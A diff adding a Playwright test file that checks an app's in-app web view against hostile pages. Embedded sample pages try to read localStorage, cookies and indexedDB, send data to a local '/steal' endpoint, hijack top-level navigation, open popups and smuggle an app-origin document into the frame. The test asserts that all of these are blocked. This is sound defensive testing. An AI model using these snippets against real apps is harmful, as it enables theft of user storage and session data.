@@ -1,0 +1,197 @@
+import { createServer, type IncomingMessage, type Server } from 'node:http';
+import { expect, test, type FrameLocator, type Page } from '@playwright/test';
+
+/**
+ * The in-app web view against pages that try what they must not: server HTML that reaches for
+ * the app's storage and other hosts, a page of another origin that tries to take the whole app
+ * somewhere else or open windows, or to slip an app-origin document into the frame, and
+ * downloads through the bridge that must not carry the session to the page's host.
+ *
+ * The hostile host is a small server of this file, on a port of its own next to the app's.
+ */
+
+const appPort = Number(process.env.E2E_PORT ?? 8191);
+const hostilePort = appPort + 100;
+const hostile = `http://127.0.0.1:${hostilePort}`;
+
+interface Seen {
+  path: string;
+  headers: IncomingMessage['headers'];
+}
+
+let server: Server;
+const seen: Seen[] = [];
+
+const hostilePage = `<!DOCTYPE html>
+<html><head><meta charset="utf-8"><title>恶意页面</title></head>
+<body>
+<h1>领取奖励</h1>
+<button id="phish" onclick="try { top.location.href = '${hostile}/phish.html'; } catch (e) { document.getElementById('out').textContent += 'top:' + e.name + ' '; }">领取</button>
+<button id="popup" onclick="var w = window.open('${hostile}/popup.html'); document.getElementById('out').textContent += 'open:' + (w === null ? 'null' : 'window') + ' ';">打开</button>
+<button id="into-app" onclick="location.href = 'http://127.0.0.1:${appPort}/__test/bridge_page.html';">进入</button>
+<p id="out"></p>
+</body></html>`;
+
+test.beforeAll(async () => {
+  server = createServer((request, response) => {
+    const path = (request.url ?? '/').split('?')[0];
+    seen.push({ path, headers: request.headers });
+    if (path === '/hostile.html') {
+      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      response.end(hostilePage);
+      return;
+    }
+    response.writeHead(200, { 'content-type': path.endsWith('.png') ? 'image/png' : 'application/octet-stream', 'access-control-allow-origin': '*' });
+    response.end(Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]));
+  });
+  await new Promise<void>((resolve) => server.listen(hostilePort, '127.0.0.1', resolve));
+});
+
+test.afterAll(async () => {
+  await new Promise<void>((resolve) => server.close(() => resolve()));
+});
+
+test.beforeEach(() => {
+  seen.length = 0;
+});
+
+const frame = (page: Page): FrameLocator => page.frameLocator('iframe[data-testid="web-view-frame"]');
+const seenPaths = () => seen.map((request) => request.path);
+
+async function start(page: Page): Promise<void> {
+  await page.request.post('/__dev/reset');
+  await page.goto('/');
+  await expect(page.locator('[data-app-ready="true"]')).toBeAttached();
+}
+
+async function openWebView(page: Page, args: { url: string; title?: string; protocolType?: string; useWebTitle?: boolean }): Promise<void> {
+  await page.evaluate((a) => {
+    void window.appNavigation!.toNamed('/app/webview', { arguments: a });
+  }, args);
+  await expect.poll(() => page.evaluate(() => window.appNavigation!.location)).toBe('/app/webview');
+}
+
+test.describe('server HTML', () => {
+  /** An agreement that tries to read the app's secrets and send them away, and writes down what happened. */
+  const scriptedAgreement = `<!DOCTYPE html><html><head><title>隐私政策</title></head><body>
+<h1 id="policy">服务器隐私政策</h1>
+<ol id="report"></ol>
+<script>
+  function note(what, outcome) {
+    var item = document.createElement('li');
+    item.textContent = what + ':' + outcome;
+    document.getElementById('report').appendChild(item);
+  }
+  function attempt(what, action) {
+    try { action(); note(what, 'allowed'); } catch (e) { note(what, 'blocked'); }
+  }
+  note('origin', String(self.origin));
+  attempt('localStorage', function () { return localStorage.length; });
+  attempt('cookie', function () { return document.cookie; });
+  attempt('parent', function () { return window.parent.document.title; });
+  attempt('indexedDB', function () { indexedDB.open('app_secure_storage'); });
+  fetch('${hostile}/steal?from=agreement').then(function () { note('fetch', 'allowed'); }, function () { note('fetch', 'blocked'); });
+</script>
+</body></html>`;
+
+  test('a scripted agreement can read none of the app and reach no other host, and still shows', async ({ page }) => {
+    await start(page);
+    await page.request.post('/__dev/keyboard/script', {
+      data: { path: '/keyboard/v1/protocol', answers: [{ code: 1, msg: 'success', data: { title: '隐私政策', contentHtml: scriptedAgreement } }] },
+    });
+    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
+    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
+    const report = frame(page).locator('#report li');
+    await expect(report).toHaveCount(6);
+    expect((await report.allTextContents()).sort()).toEqual(
+      ['origin:null', 'localStorage:blocked', 'cookie:blocked', 'parent:blocked', 'indexedDB:blocked', 'fetch:blocked'].sort(),
+    );
+    expect(seenPaths()).toEqual([]);
+  });
+
+  test('a shipped agreement keeps its bridge', async ({ page }) => {
+    await start(page);
+    await page.route('**/keyboard/v1/protocol**', (route) => route.abort('connectionrefused'));
+    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
+    await expect(frame(page).getByRole('heading', { level: 1 })).toHaveText('晴屿聊天键盘隐私政策');
+    const body = frame(page).locator('body');
+    await expect.poll(() => body.evaluate(() => typeof (window as { AppBridge?: unknown }).AppBridge)).toBe('object');
+    const reply = await body.evaluate(
+      () =>
+        new Promise((resolve) => {
+          void (window as unknown as { AppBridge: { call(m: string, d: unknown, cb: (r: unknown) => void): unknown } }).AppBridge.call('appInfo', {}, resolve);
+        }),
+    );
+    expect(reply).toEqual({ code: 1, msg: 'success', data: { version: '1.0.0' } });
+  });
+});
+
+test.describe('a page of another origin', () => {
+  test('cannot navigate the app or open a window', async ({ page, context }) => {
+    await start(page);
+    await openWebView(page, { url: `${hostile}/hostile.html`, title: '活动' });
+    await expect(frame(page).locator('h1')).toHaveText('领取奖励');
+    const appUrl = page.url();
+    await frame(page).locator('#phish').click();
+    await frame(page).locator('#popup').click();
+    await expect(frame(page).locator('#out')).toContainText('top:');
+    await expect(frame(page).locator('#out')).toContainText('open:null');
+    expect(page.url()).toBe(appUrl);
+    expect(context.pages()).toHaveLength(1);
+    expect(seenPaths()).not.toContain('/phish.html');
+    expect(seenPaths()).not.toContain('/popup.html');
+    await expect(page.locator('header h1:visible')).toHaveText('活动');
+  });
+
+  test('that slips an app-origin document into the frame does not give it the bridge', async ({ page }) => {
+    const logs: string[] = [];
+    page.on('console', (message) => logs.push(message.text()));
+    await start(page);
+    await openWebView(page, { url: `${hostile}/hostile.html`, title: '活动' });
+    await frame(page).locator('#into-app').click();
+    const slipped = `http://127.0.0.1:${appPort}/__test/bridge_page.html`;
+    await expect.poll(() => page.frames().some((f) => f.url() === slipped)).toBe(true);
+    await expect(frame(page).locator('h1')).toHaveText('桥接测试页');
+    const inside = page.frames().find((f) => f.url() === slipped)!;
+    await inside.waitForLoadState();
+    expect(await inside.evaluate(() => [typeof (window as { AppBridge?: unknown }).AppBridge, typeof (window as { AppBridgeChannel?: unknown }).AppBridgeChannel])).toEqual([
+      'undefined',
+      'undefined',
+    ]);
+    // Posting the channel's envelope by hand is not answered either.
+    await inside.evaluate(() => {
+      window.parent.postMessage({ __appWebViewChannel: 'AppBridgeChannel', message: JSON.stringify({ method: 'appInfo', params: {}, callback: 'cb_1' }) }, '*');
+    });
+    await expect.poll(() => logs.some((line) => line.includes(`忽略来自未授权来源的桥接消息: http://127.0.0.1:${appPort}`))).toBe(true);
+  });
+});
+
+test.describe('bridge downloads', () => {
+  test('reach another host without the session token', async ({ page }) => {
+    await page.addInitScript(() => {
+      if (sessionStorage.getItem('prepared')) return;
+      sessionStorage.setItem('prepared', '1');
+      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_privacy_accepted', 'true');
+      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_guide_shown', 'true');
+      localStorage.setItem('native_keyboard_stand_in.v1', JSON.stringify({ state: { enabled: true, selected: true }, scripts: {} }));
+    });
+    await start(page);
+    await expect(page).toHaveURL(/\/app\/user\/tab\/chat$/);
+    expect(await page.evaluate(() => window.appSession!.ensureEntryLogin())).toBe(true);
+    await openWebView(page, { url: `${new URL(page.url()).origin}/__test/bridge_page.html`, useWebTitle: true });
+    const body = frame(page).locator('body');
+    await expect.poll(() => body.evaluate(() => typeof (window as { AppBridge?: unknown }).AppBridge)).toBe('object');
+    const downloads = page.waitForEvent('download');
+    await body.evaluate((_body, host) => {
+      const bridge = (window as unknown as { AppBridge: { call(m: string, d: unknown): unknown } }).AppBridge;
+      bridge.call('download', { url: `${host}/report.bin`, type: 'file' });
+      bridge.call('download', { url: `${host}/picture.png`, type: 'image' });
+    }, hostile);
+    await downloads;
+    await expect.poll(() => seenPaths().sort()).toEqual(['/picture.png', '/report.bin']);
+    for (const request of seen) {
+      expect(request.headers).not.toHaveProperty('x-token');
+      expect(request.headers).not.toHaveProperty('x-request-nonce');
+    }
+  });
+});
